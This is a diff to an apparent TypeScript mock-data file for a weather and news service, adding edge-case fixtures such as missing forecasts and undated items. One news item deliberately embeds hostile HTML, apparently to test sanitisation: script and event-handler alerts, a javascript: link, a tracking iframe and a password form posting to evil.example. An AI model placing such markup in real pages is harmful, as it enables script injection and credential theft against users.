@@ -363,9 +363,12 @@ interface WeatherSite {
     sunrise: string;
     sunset: string;
   };
-  /** Condition picture, high and low for today and the next four days. */
-  forecast: Array<[string, number, number]>;
+  /** Condition picture (null when the feed sends none), high and low for today and the next four days; null: no forecast at all. */
+  forecast: Array<[string | null, number, number]> | null;
 }
+
+/** Postal codes whose station has nothing to report right now: the service answers 204. */
+export const SILENT_WEATHER_STATIONS: readonly string[] = ["57401"];
 
 const WEATHER_SITES: WeatherSite[] = [
   {
@@ -392,6 +395,21 @@ const WEATHER_SITES: WeatherSite[] = [
     reportingCity: "Regina, SK",
     current: { temp: 64, observation: 23, feelsLike: 64, windDir: "NW", windSpeed: 21, humidity: 70, dewPoint: 54, sunrise: "4:51 AM", sunset: "9:38 PM" },
     forecast: [["rainshowers", 68, 50], ["cloudy", 66, 48], ["partlycloudy", 71, 51], ["sunny", 75, 53], ["sunny", 77, 55]],
+  },
+  {
+    // A station whose forecast feed is down: current conditions only.
+    zip: "58102",
+    reportingCity: "Fargo, ND",
+    current: { temp: 58, observation: 14, feelsLike: 54, windDir: "NNW", windSpeed: 27, humidity: 44, dewPoint: 37, sunrise: "5:41 AM", sunset: "9:21 PM" },
+    forecast: null,
+  },
+  {
+    // A feed with gaps: an observation code outside the table, a day without a
+    // condition and a condition that names no known picture.
+    zip: "57501",
+    reportingCity: "Pierre, SD",
+    current: { temp: 73, observation: 31, feelsLike: 73, windDir: "W", windSpeed: 11, humidity: 35, dewPoint: 44, sunrise: "6:12 AM", sunset: "9:15 PM" },
+    forecast: [["sunny", 84, 60], [null, 82, 59], ["tornado", 77, 55], ["thunder", 75, 54], ["clear", 81, 57]],
   },
 ];
 
@@ -424,12 +442,16 @@ export function weatherReply(postalCode: string, today: string) {
       sunsetTimeLocalString: c.sunset,
       radarURL: `https://radar.talvo-weather.example/map.png?zip=${encodeURIComponent(site.zip)}&zoom=7`,
     },
-    forecast: site.forecast.map(([condition, highTemp, lowTemp], i) => ({
-      dayOfWeek: weekday(addDays(today, i)),
-      condition,
-      highTemp,
-      lowTemp,
-    })),
+    ...(site.forecast
+      ? {
+          forecast: site.forecast.map(([condition, highTemp, lowTemp], i) => ({
+            dayOfWeek: weekday(addDays(today, i)),
+            ...(condition === null ? {} : { condition }),
+            highTemp,
+            lowTemp,
+          })),
+        }
+      : {}),
   };
 }
 
@@ -441,8 +463,8 @@ interface NewsItem {
   id: string;
   type: string;
   title: string;
-  /** Minutes before the data was built. */
-  ageMinutes: number;
+  /** Minutes before the data was built; null for an item the feed sends without a date. */
+  ageMinutes: number | null;
   synopsis?: string;
   body: string;
 }
@@ -522,9 +544,34 @@ const OTHER_NEWS: NewsItem[] = [
     ageMinutes: 60 * 9,
     body: "Corn      1,102,000 MT\nSoybeans    301,000 MT\nWheat       455,000 MT",
   },
+  {
+    // A long article from a partner feed whose markup carries things that must never run or load.
+    id: "FARM-20931",
+    type: "FARM",
+    title: "Drought Monitor Update: Dry Conditions Expand Across the Central Plains and Western Corn Belt Ahead of Pollination",
+    ageMinutes: 60 * 3,
+    body:
+      "<p>Abnormally dry conditions expanded across <strong>southern Nebraska</strong> and <em>north-central Kansas</em> this week, " +
+      "with topsoil moisture rated short to very short on 48% of acres.</p>" +
+      '<script>document.title = "hijacked"</script>' +
+      '<p><img src="https://images.talvo.example/drought-map.png" alt="Drought map" onerror="alert(1)"> The map shows the change from last week.</p>' +
+      '<iframe src="https://ads.example/track"></iframe>' +
+      '<p onclick="alert(2)">Forecasters expect a return to near-normal rainfall by mid-month, ' +
+      'though <a href="javascript:alert(3)">the extended outlook</a> remains uncertain. ' +
+      'Read the full <a href="https://droughtmonitor.example/current">Drought Monitor</a>.</p>' +
+      "<p>" + "Growers in the affected counties should watch for leaf rolling in the afternoon heat. ".repeat(8) + "</p>" +
+      '<form action="https://evil.example/"><input name="pw"></form>',
+  },
+  {
+    id: "AGC-55140",
+    type: "AGC",
+    title: "Weekly Basis Report",
+    ageMinutes: null,
+    body: "Basis by location will be posted once the week's trades settle.",
+  },
 ];
 
-const newsTime = (item: NewsItem, builtAt: number) => isoInstant(builtAt - item.ageMinutes * 60_000);
+const newsTime = (item: NewsItem, builtAt: number) => (item.ageMinutes === null ? undefined : isoInstant(builtAt - item.ageMinutes * 60_000));
 
 export function newsReply(builtAt: number) {
   return {
